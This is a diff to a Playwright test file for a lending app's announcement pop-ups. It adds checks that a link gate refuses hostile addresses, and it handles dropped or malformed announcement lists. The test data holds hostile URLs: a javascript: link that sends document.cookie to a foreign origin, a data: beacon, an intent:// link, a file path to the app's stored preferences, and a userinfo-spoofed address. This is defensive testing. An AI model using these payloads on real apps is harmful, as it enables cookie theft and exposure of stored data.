@@ -1,6 +1,6 @@
 import type { Page } from '@playwright/test';
 import { expectAccessible } from './axe';
-import { expect, snapshot, test, topScreen } from './fixtures';
+import { APP_ORIGIN, expect, FOREIGN_ORIGIN, snapshot, test, topScreen } from './fixtures';
 import { seedSignedInCustomer, setDashboard } from './signed_in';
 
 // The notices as a signed-in customer meets them: the announcement pop-ups over the loan tab and
@@ -100,6 +100,71 @@ test.describe('the announcement pop-ups', () => {
     await sim.fault({ path: 'announcement/list', kind: 'status_false', message: 'Pengumuman tidak tersedia' });
     await page.reload();
     await expect(page.getByRole('dialog', { name: 'Ralat' })).toContainText('Pengumuman tidak tersedia');
+    await expect(dialog(page)).toHaveCount(0);
+  });
+});
+
+test.describe('the announcement pop-ups, hostile or missing', () => {
+  const NOT_WEB = 'it does not lead to a web page';
+  const offer = (index: number, url: string) => ({
+    announcement_id: index,
+    title_en: `Offer ${index}`,
+    status_display: 'Active',
+    title: { en: `Offer ${index}`, ms: `Tawaran ${index}` },
+    sections: [{ title: { en: 'S' }, images: null }],
+    ctas: [{ title: { en: 'Learn more', ms: 'Ketahui lanjut' }, url }],
+  });
+
+  test('an address the link gate refuses says why, and nothing leaves for another host', async ({ page, sim }) => {
+    const customer = await seedSignedInCustomer(page);
+    await setDashboard(page, { customerId: customer.id, state: 'approved' });
+    const foreign = new URL(FOREIGN_ORIGIN);
+    const hostile: [string, string][] = [
+      [`javascript:fetch("${FOREIGN_ORIGIN}/ann-script?c="+document.cookie)`, NOT_WEB],
+      [`data:text/html,${encodeURIComponent(`<img src="${FOREIGN_ORIGIN}/ann-data">`)}`, NOT_WEB],
+      // A blank in the raw text would be read past by the address parser.
+      [`https://lender.example/ann offer`, 'its address is not valid'],
+      // A browser has no app to take an intent.
+      [`intent://${foreign.host}/ann-intent#Intent;scheme=http;end`, NOT_WEB],
+      ['file:///data/data/com.alu.send/shared_prefs/CapacitorStorage.xml', NOT_WEB],
+      [`http://lender.example@${foreign.host}/ann-user`, 'its address hides where it really leads'],
+      [`${APP_ORIGIN}/bottom/profile_view`, 'it leads back into the app itself'],
+    ];
+    const response = await page.request.post('/__sim/announcements', { data: { list: hostile.map(([url], index) => offer(index + 1, url)) } });
+    expect(response.ok(), await response.text()).toBe(true);
+    await page.goto('/bottom');
+    await expect(dialog(page).getByTestId('announcement-page')).toHaveCount(hostile.length);
+    for (const [index, [url, why]] of hostile.entries()) {
+      // Enter on the page, as a keyboard or switch user would; a tap does the same.
+      await dialog(page).getByRole('link', { name: `Offer ${index + 1}` }).press('Enter');
+      const told = page.getByText(`This link cannot be opened: ${why}.`);
+      await expect(told, url).toBeVisible();
+      await expect(page.getByTestId('FullWebView')).toHaveCount(0);
+      if (index === 0) await snapshot(page, 'notices-refused-link-en');
+      // The toast holds the screen while it shows.
+      await expect(told).toBeHidden();
+    }
+    await expect(dialog(page)).toBeVisible();
+    expect(await sim.foreignRequests()).toEqual([]);
+  });
+
+  test('a list lost on the way says "No Connection" and Retry shows the pop-up; a list given as data says so', async ({ page, sim }) => {
+    const customer = await seedSignedInCustomer(page);
+    await setDashboard(page, { customerId: customer.id, state: 'approved' });
+    await setAnnouncements(page, 'showcase');
+    // Dropped however often the browser itself tries again (it does, several times, on its own).
+    await sim.fault({ path: 'announcement/list', kind: 'drop', times: 50 });
+    await page.goto('/bottom');
+    const offline = page.getByRole('dialog', { name: 'Oops! No Connection' });
+    await expect(offline).toBeVisible();
+    await snapshot(page, 'notices-list-lost-en');
+    await sim.clearFaults();
+    await offline.getByRole('button', { name: 'Retry' }).click();
+    await expect(dialog(page).getByTestId('announcement-page')).toHaveCount(3);
+
+    await sim.fault({ path: 'announcement/list', kind: 'body', body: { status: true, data: [{ announcement_id: 1 }] } });
+    await page.reload();
+    await expect(page.getByRole('dialog', { name: 'Error' })).toContainText('Something went wrong');
     await expect(dialog(page)).toHaveCount(0);
   });
 });
